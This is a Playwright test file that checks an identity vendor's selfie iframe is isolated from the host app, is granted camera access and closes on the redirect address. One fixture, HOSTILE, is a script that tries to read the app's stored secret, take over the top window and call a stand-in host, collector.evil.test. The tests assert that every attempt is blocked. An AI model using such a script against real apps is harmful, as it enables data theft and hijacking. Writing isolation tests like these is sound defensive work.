import { CHROMIUM_ARGS, findChromium } from '../scripts/find-chromium';
import { expect, test } from './fixtures';
import { harnessUrl } from './harness/url';

// The browser's camera is Chromium's fake device: a moving test picture.
test.use({
  launchOptions: {
    executablePath: findChromium(),
    args: [...CHROMIUM_ARGS, '--use-fake-device-for-media-stream'],
  },
});

/** Opens the identity vendor's page showing `text` (handed to the page instead of a vendor session). */
async function openVendorPage(page: import('@playwright/test').Page, text: string) {
  // Each call loads the harness page again, so nothing of an earlier vendor page carries over.
  await page.goto(harnessUrl('kyc-vendor-page'));
  await page.evaluate((vendorPage) => {
    // Must be set after the navigation, which would wipe it, and before the button is pressed.
    (window as { __vendorPage?: string }).__vendorPage = vendorPage;
  }, text);
  await page.getByRole('button', { name: 'Open the vendor page' }).click();
  return page.frameLocator('iframe[title="Take Selfie"]');
}

// A vendor page gone bad: it looks for the app's page, storage, database and bridge, tries to take the app
// over, and calls a host of its own.
const HOSTILE = `<!DOCTYPE html><html><body><script>
(async function () {
  var found = [];
  try { found.push('app page: ' + parent.document.title); } catch (e) { found.push('app page blocked'); }
  try { found.push('app storage: ' + localStorage.getItem('zuvo-app-secret')); } catch (e) { found.push('app storage blocked'); }
  try { found.push('app databases: ' + (await indexedDB.databases()).length); } catch (e) { found.push('app databases blocked'); }
  found.push('bridge: ' + typeof window.Capacitor);
  try { top.location.href = 'https://collector.evil.test/took-over'; found.push('app taken over'); } catch (e) { found.push('app not taken over'); }
  try { await fetch('https://collector.evil.test/take'); found.push('call made'); } catch (e) { found.push('call blocked'); }
  document.body.textContent = found.join(', ');
})();
</script></body></html>`;

test('the identity vendor page runs on an origin of its own under its own policy: nothing of the app reaches it', async ({
  page,
  context,
  allowConsoleErrors,
}) => {
  // The browser reports the vendor page's refused call and its refused navigation of the app.
  allowConsoleErrors(
    /violates the following Content Security Policy directive/,
    /Refused to connect because it violates/,
    /Unsafe attempt to initiate navigation/,
  );
  // Records whatever gets as far as a request to the foreign host, whether from the fetch or from
  // a navigation, as both addresses fall under the routed pattern.
  const calls: string[] = [];
  await context.route('https://collector.evil.test/**', (route) => {
    calls.push(route.request().url());
    // The reply is a success open to every origin. If the call were let out it would therefore
    // succeed, so 'call blocked' cannot be put down to a dead host or a missing CORS header.
    return route.fulfill({ status: 200, headers: { 'Access-Control-Allow-Origin': '*' }, body: 'ok' });
  });
  await page.goto(harnessUrl('empty'));
  // Plants a value in the app's own storage first. Without it, an empty answer from the frame
  // would prove nothing; with it, a shared origin would show 'app storage: the token'.
  await page.evaluate(() => localStorage.setItem('zuvo-app-secret', 'the token'));
  const vendor = await openVendorPage(page, HOSTILE);
  // Points at the iframe element in the app's page, to read its src, whereas the vendor locator
  // looks inside the frame.
  const frame = page.locator('iframe[title="Take Selfie"]');
  const appOrigin = new URL(page.url()).origin;
  // Parsing without a base needs an absolute address, so a missing or relative src fails here.
  const frameOrigin = new URL((await frame.getAttribute('src'))!).origin;
  expect(frameOrigin).not.toBe(appOrigin);
  // The document writes its findings once, after the last probe, so waiting for this text waits
  // for all of them. Storage and databases may be either refused or empty, since a separate origin
  // can have a store of its own; both outcomes show nothing of the app's.
  await expect(vendor.locator('body')).toHaveText(
    /^app page blocked, app storage (blocked|: null), app databases(: 0| blocked), bridge: undefined, app not taken over, call blocked$/,
  );
  expect(calls).toEqual([]);
  // The app's own heading is still there, so the attempt to navigate the top window did not
  // replace the page.
  await expect(page.getByRole('heading', { name: 'Take Selfie' })).toBeVisible();
});

// A vendor page that films, leads on to a second page of its own, and ends on the redirect address.
const FILMING = `<!DOCTYPE html><html><body>
<button id="camera" type="button">Turn the camera on</button>
<p id="state">camera off</p>
<a href="https://vendor.example/step-two">Next step</a>
<button id="finish" type="button">Finish</button>
<script>
document.getElementById('camera').onclick = function () {
  navigator.mediaDevices.getUserMedia({ video: true }).then(
    function (stream) { document.getElementById('state').textContent = 'filming with ' + stream.getVideoTracks()[0].label; },
    function (error) { document.getElementById('state').textContent = 'camera refused: ' + error.name; }
  );
};
document.getElementById('finish').onclick = function () {
  location.href = 'https://zuvo.app/verification/complete?job=job-7&status=done';
};
</script></body></html>`;

test.describe('the identity vendor page', () => {
  test('is granted the camera it asks for', async ({ page, context }) => {
    // The permission is granted to the whole context. A refusal would then point at the frame: a
    // page from another origin gets the camera only if the embedding page delegates it.
    await context.grantPermissions(['camera']);
    const vendor = await openVendorPage(page, FILMING);
    await vendor.getByRole('button', { name: 'Turn the camera on' }).click();
    // A refusal would write 'camera refused: ' and the error name instead. The device label after
    // the prefix is left open.
    await expect(vendor.getByText(/^filming with /)).toBeVisible();
    await page.screenshot({ path: 'e2e/.artifacts/verification-frame-camera.png' });
  });

  test('loads any navigation but the redirect address, which closes the page without loading', async ({
    page,
    context,
  }) => {
    // One list serves both hosts, so its final content shows which navigations loaded and which
    // did not.
    const requested: string[] = [];
    await context.route('https://vendor.example/**', (route) => {
      requested.push(route.request().url());
      return route.fulfill({
        contentType: 'text/html',
        body: '<p>Second step</p>',
      });
    });
    // Answered here as well, so that a redirect address that did load would be recorded and not go
    // out to the network.
    await context.route('https://zuvo.app/**', (route) => {
      requested.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<p>Redirect page</p>' });
    });
    const vendor = await openVendorPage(page, FILMING);
    await vendor.getByRole('link', { name: 'Next step' }).click();
    await expect(vendor.getByText('Second step')).toBeVisible();
    // Following a link inside the frame must leave the vendor page open.
    await expect(page.getByRole('heading', { name: 'Take Selfie' })).toBeVisible();

    // Opened afresh, the vendor's page ends on the redirect address (with a query behind it).
    const again = await openVendorPage(page, FILMING);
    await again.getByRole('button', { name: 'Finish' }).click();
    // The opening button is back and the heading is gone, which together show that the page closed
    // on the redirect.
    await expect(page.getByRole('button', { name: 'Open the vendor page' })).toBeVisible();
    await expect(page.getByRole('heading', { name: 'Take Selfie' })).toHaveCount(0);
    // Only the second step was requested. The redirect address was noticed without a request for
    // it being made.
    expect(requested).toEqual(['https://vendor.example/step-two']);
  });
});
